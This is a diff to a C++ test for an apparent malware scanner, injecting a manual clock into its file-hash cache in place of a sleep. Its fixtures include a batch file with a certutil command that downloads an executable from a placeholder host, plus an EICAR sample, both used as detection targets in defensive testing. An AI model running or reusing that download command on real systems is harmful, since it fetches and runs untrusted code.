@@ -10,6 +10,7 @@
 #include "engine/ai.h"
 #include "engine/cache.h"
 #include "engine/yara.h"
+#include "hand_clock.h"
 #include "private_folder.h"
 #include "zip_fixture.h"
 
@@ -51,9 +52,10 @@ class ScanRun : public testing::Test {
 
   PrivateFolder folder_;
   const std::filesystem::path files_ = folder_.path() / "files";
+  HandClock clock_;
   state::AppState state_;
   std::shared_ptr<db::Database> store_ = db::Database::open(folder_.path()).value();
-  std::shared_ptr<engine::FileHashCache> cache_ = engine::FileHashCache::open(*store_).value();
+  std::shared_ptr<engine::FileHashCache> cache_ = engine::FileHashCache::open(*store_, clock_).value();
   const engine::YaraEngine rules_{folder_.path() / "rules"};
   const engine::AiEngine classifier_{folder_.path() / "models"};
   std::vector<std::filesystem::path> quarantined_;
@@ -76,7 +78,7 @@ TEST_F(ScanRun, TellsAndRemembersWhatItFound) {
   write("run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
   write("test\xFF.com", eicar());
   std::filesystem::create_directories(files_ / "node_modules/x");
-  std::this_thread::sleep_for(30ms);  // files of this very moment are not remembered
+  clock_.time += 1h;  // files of the last minute are not remembered
   scan("custom");
 
   const state::ScanState done = now();
